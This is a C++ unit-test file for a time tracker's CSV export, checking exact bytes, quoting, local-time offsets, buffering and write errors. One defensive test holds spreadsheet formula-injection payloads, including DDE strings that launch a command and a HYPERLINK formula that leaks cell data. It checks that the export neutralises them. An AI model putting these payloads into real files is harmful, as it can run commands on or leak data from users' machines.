// CSV export: the exact bytes of the file, field quoting, formula guarding, and write failures.
#include <gtest/gtest.h>

#include <algorithm>
#include <optional>
#include <string>
#include <vector>

#include "ledger/base/buffered_sink.h"
#include "ledger/csv.h"
#include "ledger/periods.h"
#include "tests/ledger/recording_sink.h"
#include "tests/ledger/scoped_zone.h"
#include "tests/ledger/test_spans.h"

namespace lumbrel {
namespace {

using namespace testing;

// Held as a char pointer, so code that needs its length builds a std::string first: 42 bytes, line
// feed included. Helpers skip that many bytes to reach the first record.
constexpr const char* header = "Start,End,Seconds,Task,Application,Status\n";

// Runs one whole export into memory and returns the bytes. The success check is EXPECT, as gtest's
// ASSERT macros return without a value and can't stand in a function that returns a string. After
// a failed export the caller still gets the text written up to then.
std::string csvOf(const std::vector<entry>& history, const std::optional<entry>& open, const instant& start,
                  const instant& end) {
    recordingSink sink;
    EXPECT_TRUE(makeCSV(sink, spanView(history, open), start, end).ok());
    return sink.text();
}

// The one record of a single span in a period that holds all of it.
std::string recordOf(const entry& e) {
    // The span must lie between 2000 and 2100. One outside that century would leave the header
    // alone, and the result would be an empty string.
    const std::string text =
        csvOf({e}, std::nullopt, parsed("2000-01-01T00:00:00Z"), parsed("2100-01-01T00:00:00Z"));
    EXPECT_EQ(text.substr(0, std::string(header).size()), header);
    return text.substr(std::string(header).size());
}

// The record from its fourth field on: Task, Application, Status and the line end.
std::string afterSeconds(const std::string& record) {
    // Counting commas works only because the two times and the seconds are written without quotes
    // or commas of their own. It could not go on to find Application, since a quoted Task may hold
    // commas. The record must have three commas: a missing one makes find return npos, and npos +
    // 1 wraps to 0, so the search would start over.
    std::size_t at = 0;
    for (int comma = 0; comma < 3; ++comma) {
        at = record.find(',', at) + 1;
    }
    return record.substr(at);
}

// Gives an hour-long span on a fixed date, so that only the texts vary between cases. The
// arguments run task, application, kind, while the braces below take the kind before the two
// names.
entry named(std::string_view taskName, std::string_view app, std::string_view kind = "Active") {
    return span({"2025-03-05T09:00:00Z", "2025-03-05T10:00:00Z", kind, 1, taskName, app});
}

TEST(MakeCSV, DayOfSpansInLocalTime) {
    LUMBREL_SKIP_UNLESS_ZONE_SETTABLE();
    // Has to come before bounds() and the export: the day's limits and the written times are
    // expected at Berlin's +01:00.
    scopedZone zone(berlin);
    // period                 [Wed 00:00 ................................................ Thu 00:00)
    // list order   Tue 23:30 [--) 00:30   10:00 [B) [C) [D) [F]   Tue [E]    23:30 [-------) 00:30   11:00 [open)
    const std::vector<entry> history = spans({
        {"2025-03-04T23:30:00+01:00", "2025-03-05T00:30:00+01:00"},
        {"2025-03-05T09:00:00Z", "2025-03-05T09:01:30.5Z", "Active", 1, "=SUM(A1)", "Excel, the app"},
        {"2025-03-05T10:01:30.5+01:00", "2025-03-05T10:15:00+01:00", "Idle", 1, "=SUM(A1)", ""},
        {"2025-03-05T10:15:00+01:00", "2025-03-05T10:15:00+01:00", "Away", 0, "", ""},
        {"2025-03-05T10:15:00+01:00", "2025-03-05T10:45:00+01:00", "Paused", 0, "", ""},
        {"2025-03-04T09:00:00+01:00", "2025-03-04T10:00:00+01:00"},
        {"2025-03-05T23:30:00+01:00", "2025-03-06T00:30:00+01:00", "Active", 3, "Night", "Editor"},
    });
    // Starts before the last history span does, yet its record is expected last: the open span
    // follows the history and nothing is sorted by time. Its 7.0004 seconds are written as 7.000.
    const entry open = span({"2025-03-05T11:00:00+01:00", "2025-03-05T11:00:07.0004+01:00", "Active", 2,
                             "Say \"hi\"", " Terminal"});
    const periodBounds day = bounds(period::day, clockReading("2025-03-05T12:00:00+01:00"), 0);
    // Seven history spans give five records: the zero-length Away span and the Tuesday morning one
    // leave none. The first and last are cut at midnight, each keeping 30 of its 60 minutes,
    // 1800.000. Times drop the fraction while Seconds keeps it: 10:00:00 to 10:01:30.5 shows an
    // end of 10:01:30 but 90.500 seconds, and the next span, from 10:01:30.5 to 10:15:00, gives
    // 809.500. An empty task becomes "General tracking"; an empty application stays empty.
    EXPECT_EQ(csvOf(history, open, day.start, day.end),
              "Start,End,Seconds,Task,Application,Status\n"
              "2025-03-05T00:00:00+01:00,2025-03-05T00:30:00+01:00,1800.000,General tracking,Editor,Active\n"
              "2025-03-05T10:00:00+01:00,2025-03-05T10:01:30+01:00,90.500,'=SUM(A1),\"Excel, the app\",Active\n"
              "2025-03-05T10:01:30+01:00,2025-03-05T10:15:00+01:00,809.500,'=SUM(A1),,Idle\n"
              "2025-03-05T10:15:00+01:00,2025-03-05T10:45:00+01:00,1800.000,General tracking,,Paused\n"
              "2025-03-05T23:30:00+01:00,2025-03-06T00:00:00+01:00,1800.000,Night,Editor,Active\n"
              "2025-03-05T11:00:00+01:00,2025-03-05T11:00:07+01:00,7.000,\"Say \"\"hi\"\"\",\" Terminal\",Active\n");
}

TEST(MakeCSV, PeriodWithoutSpansIsTheHeaderAlone) {
    // Ends 14 hours before the period begins, so the first check covers a history with nothing
    // inside the period and the second an empty history. Both count as success, which csvOf
    // checks.
    const std::vector<entry> history = spans({{"2025-03-04T09:00:00Z", "2025-03-04T10:00:00Z"}});
    EXPECT_EQ(csvOf(history, std::nullopt, parsed("2025-03-05T00:00:00Z"), parsed("2025-03-06T00:00:00Z")), header);
    EXPECT_EQ(csvOf({}, std::nullopt, parsed("2025-03-05T00:00:00Z"), parsed("2025-03-06T00:00:00Z")), header);
}

TEST(MakeCSV, TimesCarryTheLocalOffsetOfEachMoment) {
    LUMBREL_SKIP_UNLESS_ZONE_SETTABLE();
    // The same spans, read as UTC, exported on machines in three zones; two of them cross a
    // daylight-saving change, so start and end carry different offsets.
    struct {
        const char* zone;
        const char* start;
        const char* end;
        // The record's first three fields as one text: start, end and seconds.
        const char* times;
    } cases[] = {
        {"UTC", "2025-03-05T10:00:00Z", "2025-03-05T10:30:00Z", "2025-03-05T10:00:00Z,2025-03-05T10:30:00Z,1800.000"},
        {berlin, "2025-03-05T10:00:00Z", "2025-03-05T10:30:00Z",
         "2025-03-05T11:00:00+01:00,2025-03-05T11:30:00+01:00,1800.000"},
        {newYork, "2025-03-05T10:00:00Z", "2025-03-05T10:30:00Z",
         "2025-03-05T05:00:00-05:00,2025-03-05T05:30:00-05:00,1800.000"},
        {berlin, "2025-03-30T00:30:00Z", "2025-03-30T01:30:00Z",
         "2025-03-30T01:30:00+01:00,2025-03-30T03:30:00+02:00,3600.000"},
        {newYork, "2025-11-02T05:30:00Z", "2025-11-02T06:30:00Z",
         "2025-11-02T01:30:00-04:00,2025-11-02T01:30:00-05:00,3600.000"},
    };
    for (const auto& c : cases) {
        // Declared inside the loop, so each zone lasts for one case and is in place before
        // recordOf formats the times.
        scopedZone zone(c.zone);
        // In Berlin on 30 March, 00:30Z reads 01:30+01:00 and 01:30Z reads 03:30+02:00: the clock
        // moves two hours, but the length stays 3600.000. In New York on 2 November both ends read
        // 01:30, and only -04:00 against -05:00 tells them apart. Seconds must therefore come from
        // the instants, not from the local clock times.
        EXPECT_EQ(recordOf(span({c.start, c.end})), std::string(c.times) + ",General tracking,Editor,Active\n")
            << c.zone << " " << c.start;
    }
}

TEST(MakeCSV, SecondsOfTheClippedLength) {
    // The period is 31 days long, 2678400 seconds, which the longest case fills exactly. A longer
    // "inside" would be clipped at the end and no longer match its expected text.
    const instant periodStart = parsed("2025-03-05T00:00:00Z");
    const instant periodEnd = parsed("2025-04-05T00:00:00Z");
    struct {
        const char* label;
        duration before;  // how long the span ran before the period began
        // Length from the period's start to the span's end; this alone should reach the Seconds
        // field, whatever "before" is.
        duration inside;
        const char* seconds;
    } cases[] = {
        {"90.5 s", duration(0), milliseconds(90'500), "90.500"},
        {"one nanosecond", duration(0), nanoseconds(1), "0.000"},
        {"0.4 ms rounds down", duration(0), nanoseconds(400'000), "0.000"},
        {"0.6 ms rounds up", duration(0), nanoseconds(600'000), "0.001"},
        {"59.9999 s rounds up", duration(0), nanoseconds(59'999'900'000), "60.000"},
        {"only the part inside counts", hours(5), milliseconds(90'500), "90.500"},
        {"the whole 31-day period", hours(1), hours(24 * 31), "2678400.000"},
        // At a half millisecond the double's own rounding decides, as printf's "%.3f" shows it.
        {"half a millisecond", duration(0), nanoseconds(500'000), "0.001"},
        {"2.5 ms", duration(0), nanoseconds(2'500'000), "0.003"},
        {"a nanosecond above the half", duration(0), nanoseconds(1'500'500'001), "1.501"},
        {"a nanosecond below the half", duration(0), nanoseconds(2'000'499'999), "2.000"},
        {"ten days and half a millisecond", duration(0), hours(24 * 10) + nanoseconds(500'000), "864000.000"},
    };
    for (const auto& c : cases) {
        // Both times are placeholders, replaced by the next two lines. With 5 hours before and
        // 90.5 seconds inside, the span starts at 19:00 on 4 March and must still give 90.500.
        entry e = span({"2025-03-05T00:00:00Z", "2025-03-05T00:00:00Z"});
        e.Start = periodStart - c.before;
        e.End = periodStart + c.inside;
        std::vector<entry> history = {e};
        const std::string text = csvOf(history, std::nullopt, periodStart, periodEnd);
        const std::size_t record = std::string(header).size();
        // Steps over the Start and End fields by their commas, because their width depends on the
        // machine's zone: UTC is written with a short Z, other zones with an offset such as
        // +01:00. In UTC the record begins at 42, the commas are at 62 and 83, and Seconds begins
        // at 84. No zone needs to be set for this test.
        const std::size_t third = text.find(',', text.find(',', record) + 1) + 1;
        EXPECT_EQ(text.substr(third, text.find(',', third) - third), c.seconds) << c.label;
    }
}

TEST(MakeCSV, FieldQuotingAndFormulaGuard) {
    // Guarding comes before quoting, so the apostrophe ends up inside the quotes: =a,b becomes
    // '=a,b and then "'=a,b". A semicolon starts a new cell for the guard but does not cause
    // quoting; a tab does both. When adding byte escapes, mind that \x takes in every hex digit
    // after it, so the letter that follows must not be one of a to f.
    struct {
        const char* label;
        entry span;
        const char* fields;  // Task,Application,Status
    } cases[] = {
        {"plain", named("Write", "Editor"), "Write,Editor,Active\n"},
        {"general tracking", named("", "Editor"), "General tracking,Editor,Active\n"},
        {"empty application", named("Write", "", "Idle"), "Write,,Idle\n"},
        {"formula", named("=SUM(A1)", "Editor"), "'=SUM(A1),Editor,Active\n"},
        {"plus", named("+49 call", "Editor"), "'+49 call,Editor,Active\n"},
        {"minus", named("-draft", "Editor"), "'-draft,Editor,Active\n"},
        {"at sign", named("@team", "@app"), "'@team,'@app,Active\n"},
        {"formula sign later in the text", named("a=b", "x-y"), "a=b,x-y,Active\n"},
        {"comma", named("a,b", "Editor"), "\"a,b\",Editor,Active\n"},
        {"double quotes doubled", named("say \"hi\"", "Editor"), "\"say \"\"hi\"\"\",Editor,Active\n"},
        {"apostrophe first, then quoted", named("=a,b", "Editor"), "\"'=a,b\",Editor,Active\n"},
        {"line feed kept", named("two\nlines", "Editor"), "\"two\nlines\",Editor,Active\n"},
        {"carriage return kept", named("two\r\nlines", "Editor"), "\"two\r\nlines\",Editor,Active\n"},
        {"leading space, no apostrophe", named("Write", " Terminal"), "Write,\" Terminal\",Active\n"},
        {"leading tab, guarded and quoted", named("\tTab", "Editor"), "\"'\tTab\",Editor,Active\n"},
        {"tab inside, quoted, what follows guarded", named("a\t=1", "Editor"), "\"a\t'=1\",Editor,Active\n"},
        {"semicolon, what follows guarded", named("x;=2+3;y", "a;-1"), "x;'=2+3;y,a;'-1,Active\n"},
        {"semicolons in ordinary text", named("Mo;Di", "a; b"), "Mo;Di,a; b,Active\n"},
        {"leading carriage return, guarded and quoted", named("\r=1", "Editor"), "\"'\r'=1\",Editor,Active\n"},
        {"leading no-break space", named("\xC2\xA0nbsp", "Editor"), "\"\xC2\xA0nbsp\",Editor,Active\n"},
        {"leading next line", named("\xC2\x85x", "Editor"), "\"\xC2\x85x\",Editor,Active\n"},
        {"leading ideographic space", named("\xE3\x80\x80x", "Editor"), "\"\xE3\x80\x80x\",Editor,Active\n"},
        {"zero width space is no white space", named("\xE2\x80\x8Bx", "Editor"), "\xE2\x80\x8Bx,Editor,Active\n"},
        {"trailing space", named("Write ", "Editor"), "Write ,Editor,Active\n"},
        {"lone backslash full stop", named("\\.", "Editor"), "\"\\.\",Editor,Active\n"},
        {"backslash full stop and more", named("\\.x", "x\\."), "\\.x,x\\.,Active\n"},
        {"apostrophes stay", named("'quoted'", "Editor"), "'quoted',Editor,Active\n"},
        {"invalid UTF-8 first byte", named("\xFFx", "Editor"), "\xFFx,Editor,Active\n"},
        {"status guarded like the names", named("Write", "Editor", "-Active"), "Write,Editor,'-Active\n"},
    };
    for (const auto& c : cases) {
        // Leaving out the times makes the result the same in every time zone.
        EXPECT_EQ(afterSeconds(recordOf(c.span)), c.fields) << c.label;
    }
}

// Hostile texts in each text column in turn, from a history written by hand or by another program:
// every column reaches the spreadsheet with the apostrophe first, through the export's writer and
// through the record writer of the companion's reports alike.
TEST(MakeCSV, EveryTextColumnIsGuardedAgainstHostileTexts) {
    struct {
        const char* label;
        const char* text;
        // The whole field as it stands in the file, with its outer quotes and doubled inner ones.
        // In "=1,=2" the sign after the comma gets no apostrophe: quoting keeps the comma inside
        // the field, and the guard does not treat it as the start of a cell.
        const char* written;
    } hostile[] = {
        {"hyperlink", "=HYPERLINK(\"http://x.test/?\"&A1,\"Open\")", "\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"Open\"\")\""},
        {"dynamic data exchange", "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
        {"minus", "-2+3", "'-2+3"},
        {"at sign", "@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
        {"tab before the sign", "\t=1+1", "\"'\t'=1+1\""},
        {"semicolon before the sign", "x;=1+1", "x;'=1+1"},
        {"semicolon, comma and tab", "a;@b,c\t+1", "\"a;'@b,c\t'+1\""},
        {"carriage return before the sign", "\r=1+1", "\"'\r'=1+1\""},
        {"comma inside", "=1,=2", "\"'=1,=2\""},
    };
    // Picks the column that gets the hostile text while the other two keep plain words. A scoped
    // enum has no stream output, so the failure messages cast it and show 0, 1 or 2.
    enum class column { task, app, kind };
    for (const auto& h : hostile) {
        for (const column where : {column::task, column::app, column::kind}) {
            const char* task = where == column::task ? h.text : "Write";
            const char* app = where == column::app ? h.text : "Editor";
            const char* kind = where == column::kind ? h.text : "Active";
            // The first part is made a std::string so that the plus signs join text; two char
            // pointers can't be added.
            const std::string expected = std::string(where == column::task ? h.written : "Write") + "," +
                                         (where == column::app ? h.written : "Editor") + "," +
                                         (where == column::kind ? h.written : "Active") + "\n";
            const entry e = named(task, app, kind);
            const std::string exported = recordOf(e);
            EXPECT_EQ(afterSeconds(exported), expected) << h.label << " in column " << static_cast<int>(where);
            std::string reported;
            // Uses the same bounds as recordOf, so both writers get the span with the same
            // clipping.
            appendSpanRecord(reported, e, overlap(e, parsed("2000-01-01T00:00:00Z"), parsed("2100-01-01T00:00:00Z")));
            // Compares the complete record, times, seconds and line end included, not just the
            // text columns.
            EXPECT_EQ(reported, exported) << h.label << " in column " << static_cast<int>(where);
        }
    }
}

// The written fields are kept between records; with more names than are kept, and names that
// differ only where the lookup does not look (same length, ends and middle), each record is still
// the one its span gives alone.
TEST(MakeCSV, ManyAndLookAlikeNamesAreEachWrittenAsTheirOwn) {
    std::vector<entry> history;
    std::string expected = header;
    // The remainders combine to 35 different tasks and 108 different applications, so names keep
    // coming back after many others have been written. The varying bytes of a task are at offsets
    // 2 and 5, counted from zero.
    for (int i = 0; i < 300; ++i) {
        // "=Ta0m0z", "=Tb0m0z", ... differ at the second and fifth byte only; "App 17" etc. are many.
        const std::string task = std::string("=T") + static_cast<char>('a' + i % 7) + "0m" +
                                 static_cast<char>('0' + i % 5) + "z";
        const std::string app = i % 3 == 0 ? std::string("=X") + static_cast<char>('a' + i % 11) + "y"
                                           : "App " + std::to_string(i % 97);
        entry e = named(task, app, i % 4 == 0 ? "Idle" : "Active");
        // Gives each span its own start, with lengths falling from 3600 to 3301 seconds, so
        // records with equal names still differ and a swapped one shows up. It must happen before
        // push_back copies the entry and recordOf formats it.
        e.Start = e.Start + std::chrono::seconds(i);
        history.push_back(e);
        expected += recordOf(e);
    }
    // The period is the one recordOf uses, so clipping can't make the joint export differ from the
    // single ones.
    EXPECT_EQ(csvOf(history, std::nullopt, parsed("2000-01-01T00:00:00Z"), parsed("2100-01-01T00:00:00Z")), expected);
}

// A cell begins at the field's start, and after a `;` or a tab for a spreadsheet that splits there.
TEST(SpreadsheetText, GuardsEveryPlaceACellMayBegin) {
    // A tab or carriage return that begins a cell is guarded itself, and the text after it is
    // guarded again: in x;\t=1 the tab gets an apostrophe for following the semicolon, and the
    // equals sign one for following the tab. A line feed gets none, but the sign after it does. A
    // space shields the sign, as in "a; =1". A double quote is guarded straight after a semicolon
    // or tab, but not at the start of the text.
    struct {
        const char* text;
        const char* expected;
    } cases[] = {
        {"", ""},       {"=", "'="},       {"+", "'+"},     {"-", "'-"},     {"@", "'@"},
        {"=1+2", "'=1+2"}, {"a=1", "a=1"}, {" =1", " =1"},  {"'=1", "'=1"}, {"\xEF\xBC\x9D", "\xEF\xBC\x9D"},
        {"\t", "'\t"},    {"\t=1", "'\t'=1"}, {"\r", "'\r"}, {"\r=1", "'\r'=1"}, {"\n=1", "\n'=1"},
        {"x;=2+3;y", "x;'=2+3;y"},   {"x\t=2+3", "x\t'=2+3"},   {"a;+1;-2;@3", "a;'+1;'-2;'@3"},
        {";=1", ";'=1"},             {"=1;=2", "'=1;'=2"},        {"x;\t=1", "x;'\t'=1"},
        {"x;", "x;"},                {"a; =1", "a; =1"},          {"a;b=1", "a;b=1"},
        {"a,=1", "a,=1"},            {"Mo;Di;Mi", "Mo;Di;Mi"},   {"x;\r=1", "x;'\r'=1"},
        {"q;\"=1\"", "q;'\"=1\""},     {"q\t\"x", "q\t'\"x"},        {"\"=1\"", "\"=1\""},
        {"a\"b;c\"", "a\"b;c\""},
    };
    for (const auto& c : cases) {
        // Only apostrophes are added at this stage: a,=1 comes back unquoted, as CSV quoting is
        // not part of this function's result.
        EXPECT_EQ(spreadsheetText(c.text), c.expected) << c.text;
    }
}

// Enough spans for several 4096-byte blocks.
std::vector<entry> longHistory() {
    // The spans follow each other without gaps for 3000 seconds, 09:00 to 09:50 UTC, well inside
    // the day the tests export. A record takes at least 115 bytes, so 300 of them fill more than
    // eight blocks.
    std::vector<entry> history;
    const instant nine = parsed("2025-03-05T09:00:00Z");
    for (int i = 0; i < 300; ++i) {
        entry e = named("Write the quarterly report", "Editor with a long window title");
        e.Start = nine + seconds(i * 10);
        e.End = nine + seconds(i * 10 + 10);
        history.push_back(e);
    }
    return history;
}

TEST(MakeCSV, WritesWholeBlocks) {
    const std::vector<entry> history = longHistory();
    recordingSink sink;
    ASSERT_TRUE(
        makeCSV(sink, spanView(history, std::nullopt), parsed("2025-03-05T00:00:00Z"), parsed("2025-03-06T00:00:00Z"))
            .ok());
    // Stops the test here if there are too few writes; otherwise the loop could pass without
    // checking a block, and back() needs at least one write.
    ASSERT_GE(sink.writes.size(), 3u);
    // Leaves out the last write, which holds whatever remains and may be shorter. Adding to i,
    // rather than subtracting from size(), avoids unsigned wraparound on an empty list.
    for (std::size_t i = 0; i + 1 < sink.writes.size(); ++i) {
        EXPECT_EQ(sink.writes[i].size(), 4096u) << "write " << i;
    }
    EXPECT_LE(sink.writes.back().size(), 4096u);
    const std::string text = sink.text();
    // One header line and 300 records; the names in this history contain no line feeds that would
    // add to the count.
    EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 301);
    EXPECT_EQ(text.substr(0, std::string(header).size()), header);
}

TEST(MakeCSV, AFailingSinkCostsOneFailedWriteAndGivesItsError) {
    const std::vector<entry> history = longHistory();
    const spanView view(history, std::nullopt);
    const instant start = parsed("2025-03-05T00:00:00Z");
    const instant end = parsed("2025-03-06T00:00:00Z");
    recordingSink clean;
    ASSERT_TRUE(makeCSV(clean, view, start, end).ok());
    // The number of writes in a run without failure, and so the number of its last write.
    const std::size_t blocks = clean.calls;

    // Failures are numbered from 1. The last write is included because its error comes at the very
    // end of the export and must still reach the caller.
    for (std::size_t failing : {std::size_t{1}, std::size_t{2}, blocks}) {
        recordingSink sink(failing);
        const status result = makeCSV(sink, view, start, end);
        ASSERT_FALSE(result.ok()) << "failing write " << failing;
        EXPECT_EQ(result.error().text, "No space left on device");
        EXPECT_EQ(result.error().code, 28);
        // The failed attempt counts as a call but leaves nothing in writes: with failing = 2 there
        // are two calls and one kept block.
        EXPECT_EQ(sink.calls, failing) << "no write after the failed one";
        EXPECT_EQ(sink.writes.size(), failing - 1);
    }
}

TEST(BufferedSink, GathersBlocksAndKeepsOrder) {
    struct {
        const char* label;
        std::vector<std::string> writes;
        // The writes expected to reach the sink, with their exact borders, for a block size of 8.
        // In the overflow case "abc" waits, "defgh" fills the block and sends it, and "ijklmn"
        // stays until "op" completes the second one. The ten-byte text passes through in one piece
        // because nothing was waiting.
        std::vector<std::string> blocks;
    } cases[] = {
        {"small writes gathered", {"ab", "cd", "e"}, {"abcde"}},
        {"exactly full", {"abcd", "efgh"}, {"abcdefgh"}},
        {"overflow fills the block first", {"abc", "defghijklmn", "op"}, {"abcdefgh", "ijklmnop"}},
        {"large write with nothing gathered goes straight through", {"0123456789", "x"}, {"0123456789", "x"}},
        {"nothing written", {}, {}},
    };
    for (const auto& c : cases) {
        recordingSink out;
        bufferedSink buffered(out, 8);
        for (const std::string& w : c.writes) {
            EXPECT_TRUE(buffered.write(w).ok()) << c.label;
        }
        // Sends a partly filled block, which would otherwise stay in the buffer. With nothing
        // gathered it must not produce an empty write, as the "exactly full" and "nothing written"
        // cases show.
        EXPECT_TRUE(buffered.flush().ok()) << c.label;
        EXPECT_EQ(out.writes, c.blocks) << c.label;
    }
}

TEST(BufferedSink, KeepsTheFirstErrorAndWritesNothingAfterIt) {
    recordingSink out(1);
    bufferedSink buffered(out, 4);
    // Three bytes fit in the block of four, so this succeeds without reaching the sink. The next
    // write completes "abcd", and sending that block meets the failure.
    EXPECT_TRUE(buffered.write("abc").ok());
    const status failed = buffered.write("defgh");
    ASSERT_FALSE(failed.ok());
    EXPECT_EQ(failed.error().text, "No space left on device");
    // The elements of a braced list are evaluated from left to right, so the write comes first and
    // then the two flushes. Each must repeat the stored error rather than report success for lost
    // bytes.
    for (const status& later : {buffered.write("ij"), buffered.flush(), buffered.flush()}) {
        ASSERT_FALSE(later.ok());
        EXPECT_EQ(later.error().text, failed.error().text);
    }
    // Still the single failed call: none of the three later operations tried the sink again.
    EXPECT_EQ(out.calls, 1u);
}

}  // namespace
}  // namespace lumbrel
